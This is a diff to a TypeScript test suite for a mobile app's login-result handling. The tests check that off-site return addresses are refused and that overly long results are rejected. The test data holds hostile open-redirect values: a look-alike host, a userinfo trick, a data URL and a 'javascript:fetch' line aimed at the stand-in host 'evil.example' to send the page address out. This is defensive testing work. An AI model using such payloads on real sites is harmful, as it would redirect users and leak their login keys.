@@ -299,7 +299,11 @@ describe('the login-result page', () => {
   it.each([
     ['no return URL stored', {}, []],
     ['an empty return URL', { url: '' }, []],
-    ['a return URL', { url: 'R' }, [{ kind: 'load', url: `R?${app}/l-result-booking-details` }]],
+    [
+      'a return URL',
+      { url: `${app}/bookings.php` },
+      [{ kind: 'load', url: `${app}/bookings.php?${app}/l-result-booking-details` }],
+    ],
   ])('with "booking-details" and no "?" captures nothing: %s', (_case, stored, effects) => {
     const outcome = request(`${app}/l-result-booking-details`, { stored });
     expect(outcome).toMatchObject({ ...loggedIn, effects });
@@ -313,6 +317,71 @@ describe('the login-result page', () => {
     expect(request(`https://www.quorvane.com:443/mobile-app/l-result.php?e=a`).stored).toEqual({
       email: 'a',
     });
+  });
+});
+
+describe('the return address of a login result', () => {
+  const result = `${app}/l-result.php?booking-details&e=ann@x.com&k=SECRET`;
+  const tail = 'booking-details&e=ann@x.com&k=SECRET';
+
+  it.each([
+    ['another host', 'https://evil.example/collect'],
+    ['a look-alike host', 'https://www.quorvane.com.evil.example/collect'],
+    ['the site as userinfo', 'https://www.quorvane.com@evil.example/collect'],
+    ["the site in another host's query", 'https://evil.example/?to=https://www.quorvane.com/'],
+    ['a script', 'javascript:fetch("https://evil.example/"+location)'],
+    ['a data URL', 'data:text/html,<script>1</script>'],
+    ['the site over plain http', 'http://www.quorvane.com/mobile-app/bookings.php'],
+    ['the site on another port', 'https://www.quorvane.com:8443/mobile-app/bookings.php'],
+  ])('%s is never loaded, and the rest of the login stands', (_case, returnTo) => {
+    const outcome = request(result, { stored: { url: returnTo } });
+    expect(outcome.effects.filter((effect) => effect.kind === 'load')).toEqual([]);
+    expect(JSON.stringify(outcome.effects)).not.toContain('SECRET');
+    expect(outcome).toMatchObject({ answer: 'cancel', loggedIn: true, title: 'Home' });
+    expect(outcome.stored).toMatchObject({ email: 'ann@x.com', key: 'SECRET', url: returnTo });
+  });
+
+  it("the site's own return address is loaded with the tail", () => {
+    expect(request(result, { stored: { url: `${app}/booking-details.php` } }).effects).toEqual([
+      { kind: 'load', url: `${app}/booking-details.php?${tail}` },
+    ]);
+  });
+
+  it('a return address planted by an earlier result does not take the real key away', () => {
+    const planted = request(`${app}/l-result.php?url=https://evil.example/collect`);
+    expect(planted.stored).toEqual({ url: 'https://evil.example/collect' });
+    const genuine = request(result, { stored: planted.stored });
+    expect(genuine.effects).toEqual([
+      { kind: 'log', line: 'navigation: a return address off the site, not loaded' },
+    ]);
+  });
+});
+
+describe('a long login result', () => {
+  const items = (count: number) => Array.from({ length: count }, () => 'x').join('&');
+
+  it('up to the bound is taken, each key stored once with its last value', () => {
+    const url = `${app}/l-result.php?n=Ann&${items(8000)}&n=Bea&e=b@x`;
+    expect(url.length).toBeLessThanOrEqual(16 * 1024);
+    const outcome = request(url);
+    expect(outcome.loggedIn).toBe(true);
+    expect(outcome.stored).toEqual({ name: 'Bea', email: 'b@x' });
+    expect(outcome.profile).toMatchObject({ name: 'Bea', email: 'b@x' });
+  });
+
+  it('past the bound is cancelled and takes nothing', () => {
+    const url = `${app}/l-result.php?e=a@x&k=K&${items(9000)}`;
+    expect(url.length).toBeGreaterThan(16 * 1024);
+    const outcome = request(url);
+    expect(outcome).toMatchObject({
+      answer: 'cancel',
+      loggedIn: false,
+      title: 'Before',
+      stored: {},
+    });
+    expect(outcome.effects).toEqual([
+      { kind: 'log', line: "navigation: a login result too long to be the site's, not taken" },
+    ]);
   });
 });
 
